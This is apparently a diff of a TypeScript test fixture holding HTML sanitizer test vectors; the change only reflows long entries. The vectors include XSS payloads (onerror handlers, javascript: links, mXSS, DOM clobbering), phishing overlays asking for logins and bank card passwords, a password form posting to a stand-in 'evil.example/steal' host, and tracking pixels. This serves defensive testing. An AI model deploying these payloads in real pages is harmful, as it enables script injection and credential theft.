@@ -18,7 +18,10 @@ export const scriptVectors: Vector[] = [
   { name: 'body onload', html: `<body onload="${P}">` },
   { name: 'svg onload', html: `<svg onload="${P}"></svg>` },
   { name: 'svg script', html: `<svg><script>${P}</script></svg>` },
-  { name: 'svg animate href', html: `<svg><a><animate attributeName="href" values="javascript:${P}"/><text y="20">x</text></a></svg>` },
+  {
+    name: 'svg animate href',
+    html: `<svg><a><animate attributeName="href" values="javascript:${P}"/><text y="20">x</text></a></svg>`,
+  },
   { name: 'svg use data', html: '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCc+PC9zdmc+#x"/></svg>' },
   { name: 'math link', html: `<math><mtext><a href="javascript:${P}">x</a></mtext></math>` },
   { name: 'namespace confusion (mXSS)', html: `<math><mtext><table><mglyph><style><img src=x onerror="${P}">` },
@@ -30,7 +33,10 @@ export const scriptVectors: Vector[] = [
   { name: 'title breakout', html: `<title><img src=x onerror="${P}"></title>` },
   { name: 'xmp breakout', html: `<xmp><img src=x onerror="${P}"></xmp>` },
   { name: 'javascript link', html: `<a href="javascript:${P}">点我</a>` },
-  { name: 'javascript link with entities', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">x</a>' },
+  {
+    name: 'javascript link with entities',
+    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">x</a>',
+  },
   { name: 'javascript link with tab', html: `<a href="jav\tascript:${P}">x</a>` },
   { name: 'javascript link in upper case', html: `<a href=" JAVASCRIPT:${P}">x</a>` },
   { name: 'vbscript link', html: '<a href="vbscript:msgbox(1)">x</a>' },
@@ -51,7 +57,10 @@ export const scriptVectors: Vector[] = [
   { name: 'link import', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
   { name: 'style expression', html: '<p style="width: expression(window.__pwned=1)">x</p>' },
   { name: 'style behaviour url', html: '<p style="behavior: url(x.htc); -moz-binding: url(x.xml#x)">x</p>' },
-  { name: 'dom clobbering', html: '<img name="getElementById" src="/oss/a.png"><form id="location"></form><a id="__pwned" href="https://example.com">x</a>' },
+  {
+    name: 'dom clobbering',
+    html: '<img name="getElementById" src="/oss/a.png"><form id="location"></form><a id="__pwned" href="https://example.com">x</a>',
+  },
   { name: 'attribute breakout', html: `<a title='"><img src=x onerror=${P}>'>x</a>` },
   { name: 'null byte tag', html: `<scr\u0000ipt>${P}</script>` },
   { name: 'nested script', html: `<scr<script>ipt>${P}</scr</script>ipt>` },
@@ -59,7 +68,10 @@ export const scriptVectors: Vector[] = [
 ]
 
 export const pageVectors: Vector[] = [
-  { name: 'fixed overlay', html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:#fff">请重新登录</div>' },
+  {
+    name: 'fixed overlay',
+    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:#fff">请重新登录</div>',
+  },
   { name: 'absolute cover', html: '<p style="position: absolute; inset: 0; z-index: 10">x</p>' },
   { name: 'negative margin pull', html: '<p style="margin-top:-500px;text-indent:-9999px">x</p>' },
   { name: 'transform move', html: '<p style="transform: translateY(-100%)">x</p>' },
@@ -68,16 +80,28 @@ export const pageVectors: Vector[] = [
   { name: 'style import', html: '<style>@import url(https://evil.example/x.css);</style>' },
   { name: 'dialog', html: '<dialog open>请输入银行卡密码</dialog>' },
   { name: 'popover', html: '<div popover="manual" id="p">x</div>' },
-  { name: 'login form', html: '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>' },
+  {
+    name: 'login form',
+    html: '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>',
+  },
   { name: 'select and textarea', html: '<select><option>1</option></select><textarea>x</textarea><label>标签</label>' },
   { name: 'remote picture', html: '<img src="https://tracker.example/pixel.gif?u=1">' },
   { name: 'remote picture over http', html: '<img src="http://img.example.test/a.png">' },
-  { name: 'remote video', html: '<video src="https://tracker.example/v.mp4" poster="https://tracker.example/p.png"></video>' },
+  {
+    name: 'remote video',
+    html: '<video src="https://tracker.example/v.mp4" poster="https://tracker.example/p.png"></video>',
+  },
   { name: 'remote source', html: '<video controls><source src="https://tracker.example/v.webm"></video>' },
   { name: 'style background url', html: '<p style="background: url(https://tracker.example/b.gif)">x</p>' },
-  { name: 'style image-set', html: '<p style="background-image: image-set(\'https://tracker.example/b.gif\' 1x)">x</p>' },
+  {
+    name: 'style image-set',
+    html: '<p style="background-image: image-set(\'https://tracker.example/b.gif\' 1x)">x</p>',
+  },
   { name: 'table background', html: '<table background="https://tracker.example/t.gif"><tr><td>x</td></tr></table>' },
   { name: 'link ping', html: '<a href="https://example.com" ping="https://tracker.example/ping">x</a>' },
   { name: 'picture with credentials', html: '<img src="https://user:pass@img.example.test/a.png">' },
-  { name: 'store look-alike', html: '<img src="https://img.example.test.evil.example/a.png"><img src="//evil.example/oss/a.png">' },
+  {
+    name: 'store look-alike',
+    html: '<img src="https://img.example.test.evil.example/a.png"><img src="//evil.example/oss/a.png">',
+  },
 ]
